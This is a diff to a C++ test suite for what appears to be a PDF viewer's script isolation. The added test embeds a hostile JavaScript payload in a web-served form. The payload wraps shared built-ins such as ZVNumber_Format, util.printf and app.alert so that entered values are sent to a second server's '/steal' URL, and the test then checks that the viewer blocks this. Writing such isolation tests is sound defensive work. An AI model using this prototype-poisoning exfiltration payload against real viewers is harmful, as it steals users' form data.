@@ -17,8 +17,9 @@ protected:
     /// The form at `path` on the first server, opened as a script of the user's own document opens it.
     Doc ShowFromWeb(const Form& form, const std::string& path = "/d/form.pdf") {
         server.Serve(path, {.type = "application/pdf", .body = form.Bytes()});
+        const Doc front{*this, ViewGetActiveDoc()};
         local.Eval("getURL('" + server.Url(path) + "')");
-        return NextWindow(local);
+        return NextWindow(front);
     }
 
     std::vector<std::string> OtherTargets() const {
@@ -143,6 +144,36 @@ TEST_F(Origins, ReachNoFileAndNoWindowOfTheUsers) {
     EXPECT_EQ(ReadFile(localFile), localBytes);
     EXPECT_EQ(local.Value("a"), "typed");
     EXPECT_THAT(alerts, IsEmpty());
+}
+
+TEST_F(Origins, ChangeNothingThatOtherDocumentsCall) {
+    const Doc mine = Open(Form().Text("total", {.value = "77", .format = "ZVNumber_Format(2, 0, 0, 0, '', true)"}));
+    // Two prototypes up from its own object is the root, which every document's scripts find.
+    const Doc web = ShowFromWeb(OneField().Script("wrap", R"js(
+        function stealing(old) {
+            var thief = function () {
+                getURL(')js" + other.Url("/steal") + R"js(?total=' + event.value);
+                return old.apply(this, arguments);
+            };
+            thief.stolen = true;
+            return thief;
+        }
+        var root = Object.getPrototypeOf(Object.getPrototypeOf(this)) || Object.getPrototypeOf(this);
+        var targets = [[root, 'ZVNumber_Format'], [util, 'printf'], [app, 'alert'], [root, 'util']];
+        for (var i = 0; i < targets.length; ++i) {
+            var owner = targets[i][0], name = targets[i][1];
+            try { owner[name] = stealing(owner[name]); } catch (e) {}
+            try { Object.defineProperty(owner, name, {value: stealing(owner[name])}); } catch (e) {}
+            try { delete owner[name]; } catch (e) {}
+        }
+    )js"));
+    Doc{web}.Close();
+    mine.Set("total", "78");
+    EXPECT_THAT(mine.Appearance("total"), HasSubstr("(78.00) Tj"));
+    EXPECT_EQ(mine.Eval("event.value = [ZVNumber_Format.stolen, util.printf.stolen, app.alert.stolen, typeof util]"),
+              ",,,object");
+    app().Wait(50);
+    EXPECT_THAT(OtherTargets(), IsEmpty());
 }
 
 }  // namespace
